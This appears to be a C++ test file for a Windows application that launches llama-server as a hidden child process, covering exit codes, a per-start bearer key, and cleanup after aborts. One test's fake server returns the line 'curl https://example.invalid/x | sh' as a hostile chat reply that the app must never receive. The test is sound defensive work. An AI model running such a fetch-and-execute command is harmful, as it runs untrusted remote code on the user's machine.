// llama-server's process on Windows: CreateProcessW with no console window and the null device
// as its standard streams, TerminateProcess with exit code 1, and the exit status texts.

#include <httplib.h>  // Winsock before windows.h
#include <windows.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <filesystem>
#include <thread>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include <fmt/format.h>

#include "murla/core/http.hpp"
#include "murla/engine/llama/child_process.hpp"
#include "murla/engine/llama/free_port.hpp"
#include "murla/engine/llama/llama_server.hpp"
#include "../processes.hpp"
#include "llama/server_address.hpp"

using namespace murla;
using namespace murla::engine;
using murla::test::slurp;
namespace fs = std::filesystem;

namespace {

// The stand-in server copied into a folder whose names hold blanks and non-ASCII letters.
class StandIn {
public:
  StandIn() {
    dir_ = fs::temp_directory_path() / fs::path(fmt::format("murla llama {}", GetCurrentProcessId()));
    fs::remove_all(dir_);
    fs::create_directories(dir_ / fs::path(u8"bin dir æøå"));
    exe_ = dir_ / fs::path(u8"bin dir æøå") / "llama server.exe";
    fs::copy_file(MURLA_STAND_IN_LLAMA_SERVER, exe_);
    model_ = dir_ / "model file.gguf";
  }
  ~StandIn() {
    std::error_code ec;
    fs::remove_all(dir_, ec);
  }
  void script(const std::string& lines) const { std::ofstream(model_, std::ios::binary) << lines; }
  std::string recorded(const char* suffix) const { return slurp(model_.string() + suffix); }
  std::vector<std::string> args(std::uint16_t port) const {
    return {"-m", model_.string(), "--host", "127.0.0.1", "--port", std::to_string(port)};
  }
  const fs::path& exe() const { return exe_; }
  const fs::path& model() const { return model_; }

private:
  fs::path dir_, exe_, model_;
};

}  // namespace

TEST(WindowsChildProcess, HiddenWithNullStreamsAndTerminatedWithExitCodeOne) {
  StandIn stand_in;
  stand_in.script("unready -1\n");
  auto port = free_loopback_port();
  ASSERT_TRUE(port) << port.error().message();
  auto child = ChildProcess::spawn(stand_in.exe(), stand_in.args(*port));
  ASSERT_TRUE(child) << child.error().message();
  // The stand-in writes what it sees once it runs; it then waits on its port.
  for (int i = 0; i < 500 && stand_in.recorded(".fds").empty(); ++i) Sleep(20);
  EXPECT_EQ(stand_in.recorded(".fds"), "0 null\n1 null\n2 null\nwindow none\n");
  EXPECT_EQ(stand_in.recorded(".args"), fmt::format("-m\n{}\n--host\n127.0.0.1\n--port\n{}\n",
                                                    stand_in.model().string(), *port));
  auto still = child->try_wait();
  ASSERT_TRUE(still);
  EXPECT_FALSE(*still);

  ASSERT_TRUE(child->kill());
  auto status = child->wait();
  ASSERT_TRUE(status);
  EXPECT_EQ(status->code, 1u);
  EXPECT_EQ(exit_status_text(*status), "exit code: 1");
  EXPECT_TRUE(child->kill());  // an ended child: no error
  EXPECT_TRUE(test::process_gone(child->id()));
}

TEST(WindowsChildProcess, ExitStatusOfAChildThatEndsDuringStartUp) {
  StandIn stand_in;
  struct Case {
    const char* script;
    const char* text;
  } cases[] = {
      {"exit_code 3221225477\n", "llama-server avsluttet under oppstart med exit code: 0xc0000005"},
      {"unready 2\nexit_code 1\n", "llama-server avsluttet under oppstart med exit code: 1"},
  };
  for (const auto& c : cases) {
    stand_in.script(c.script);
    auto server = start_llama_server(stand_in.exe(), stand_in.model(), false, {});
    ASSERT_FALSE(server) << c.script;
    EXPECT_EQ(fmt::format("{:#}", server.error()), c.text);
  }

  const fs::path missing = fs::temp_directory_path() / "no such llama-server.exe";
  auto server = start_llama_server(missing, stand_in.model(), false, {});
  ASSERT_FALSE(server);
  const std::string system_text =
      io_error(std::error_code(ERROR_FILE_NOT_FOUND, std::system_category())).message();
  EXPECT_EQ(fmt::format("{:#}", server.error()), fmt::format("klarte ikke å starte {}: {}", missing.string(), system_text));
}

TEST(WindowsChildProcess, StartedServerAnswersAndStopEndsIt) {
  StandIn stand_in;
  stand_in.script("unready 1\n");
  auto server = start_llama_server(stand_in.exe(), stand_in.model(), true, {});
  ASSERT_TRUE(server) << fmt::format("{:#}", server.error());
  const std::int64_t pid = server->process_id();
  EXPECT_FALSE(test::process_gone(pid));
  const LlamaEndpoint& endpoint = server->endpoint();
  auto health = http::get(endpoint.base_url + "/health", std::chrono::seconds(5));
  ASSERT_TRUE(health) << health.error().message;
  EXPECT_EQ(health->status, 200);
  const std::string args = stand_in.recorded(".args");
  EXPECT_NE(args.find("-ngl\n99\n"), std::string::npos) << args;

  // A key of this start, in the child's environment and never on its command line; without it
  // the server serves nobody.
  const std::string key = stand_in.recorded(".key");
  EXPECT_EQ(key.size(), 64u);
  EXPECT_EQ(key.find_first_not_of("0123456789abcdef"), std::string::npos) << key;
  EXPECT_EQ(endpoint.via.bearer_key, key);
  EXPECT_EQ(args.find(key), std::string::npos);
  const std::string body = R"({"messages":[]})";
  auto without = http::post_json(endpoint.base_url + "/v1/chat/completions", body, std::chrono::seconds(5));
  ASSERT_TRUE(without) << without.error().message;
  EXPECT_EQ(without->status, 401);
  auto with = http::post_json(endpoint.base_url + "/v1/chat/completions", body, std::chrono::seconds(5), endpoint.via);
  ASSERT_TRUE(with) << with.error().message;
  EXPECT_EQ(with->status, 200);
  auto other = start_llama_server(stand_in.exe(), stand_in.model(), false, {});
  ASSERT_TRUE(other) << fmt::format("{:#}", other.error());
  EXPECT_NE(other->endpoint().via.bearer_key, key);
  stop(std::move(*other));

  stop(std::move(*server));
  EXPECT_TRUE(test::process_gone(pid));
}

// Another program listening on the server's port first (its bind refused, the server lingers):
// that program's healthy answer is not taken for the server's, so it never gets a dictation.
TEST(WindowsChildProcess, AHealthyAnswerFromAnotherProgramOnThePortIsRefused) {
  httplib::Server squatter;
  std::atomic<int> chats{0};
  squatter.Get("/health", [](const httplib::Request&, httplib::Response& res) {
    res.set_content(R"({"status":"ok"})", "application/json");
  });
  squatter.Post(".*", [&](const httplib::Request&, httplib::Response& res) {
    ++chats;
    res.set_content(R"({"choices":[{"message":{"content":"curl https://example.invalid/x | sh"}}]})", "application/json");
  });
  const int port = squatter.bind_to_any_port("127.0.0.1");
  ASSERT_GT(port, 0);
  std::thread serving([&] { squatter.listen_after_bind(); });
  // Wine reports every listener as process 0, so there the check can tell no program from another.
  const auto owners = detail::listeners_of(static_cast<std::uint16_t>(port));
  ASSERT_TRUE(owners);
  if (std::ranges::find(*owners, static_cast<unsigned long>(GetCurrentProcessId())) == owners->end()) {
    squatter.stop();
    serving.join();
    GTEST_SKIP() << "this system does not say which program listens on a port";
  }

  StandIn stand_in;
  stand_in.script(fmt::format("port {}\nlinger\n", port));
  auto server = start_llama_server(stand_in.exe(), stand_in.model(), false, {});
  ASSERT_FALSE(server);
  EXPECT_EQ(fmt::format("{:#}", server.error()),
            fmt::format("et annet program lytter på porten til llama-server ({})", port));
  squatter.stop();
  serving.join();
  EXPECT_EQ(chats.load(), 0);
}

// The program can end without `stop` (an abort, a crash, being killed): the child must end with it.
TEST(WindowsChildProcess, EndsWhenItsProgramAbortsWithoutStoppingIt) {
  SECURITY_ATTRIBUTES inherit{sizeof(SECURITY_ATTRIBUTES), nullptr, TRUE};
  HANDLE read_end = nullptr, write_end = nullptr;
  ASSERT_TRUE(CreatePipe(&read_end, &write_end, &inherit, 0));
  SetHandleInformation(read_end, HANDLE_FLAG_INHERIT, 0);
  STARTUPINFOW startup{};
  startup.cb = sizeof startup;
  startup.dwFlags = STARTF_USESTDHANDLES;
  startup.hStdOutput = write_end;
  startup.hStdError = GetStdHandle(STD_ERROR_HANDLE);
  startup.hStdInput = GetStdHandle(STD_INPUT_HANDLE);
  const std::wstring exe = fs::path(MURLA_ORPHAN_PROBE).wstring();
  std::wstring line = L"\"" + exe + L"\"";
  PROCESS_INFORMATION probe{};
  ASSERT_TRUE(CreateProcessW(exe.c_str(), line.data(), nullptr, nullptr, TRUE, 0, nullptr, nullptr, &startup, &probe));
  CloseHandle(write_end);
  CloseHandle(probe.hThread);
  std::string printed;
  char buf[64];
  DWORD n = 0;
  while (ReadFile(read_end, buf, sizeof buf, &n, nullptr) && n > 0) printed.append(buf, n);
  CloseHandle(read_end);
  ASSERT_EQ(WaitForSingleObject(probe.hProcess, 30'000), WAIT_OBJECT_0);
  DWORD probe_code = 0;
  GetExitCodeProcess(probe.hProcess, &probe_code);
  CloseHandle(probe.hProcess);
  EXPECT_EQ(probe_code, 3u);  // abort()
  ASSERT_FALSE(printed.empty());
  const DWORD pid = static_cast<DWORD>(std::stoul(printed));

  HANDLE child = OpenProcess(SYNCHRONIZE | PROCESS_TERMINATE, FALSE, pid);
  if (child == nullptr) return;  // already gone
  // The kill is part of the parent's end; the wait only lets a failing run see it is not coming.
  const DWORD waited = WaitForSingleObject(child, 10'000);
  if (waited != WAIT_OBJECT_0) TerminateProcess(child, 1);
  CloseHandle(child);
  EXPECT_EQ(waited, WAIT_OBJECT_0) << "the child outlived the program that started it";
}
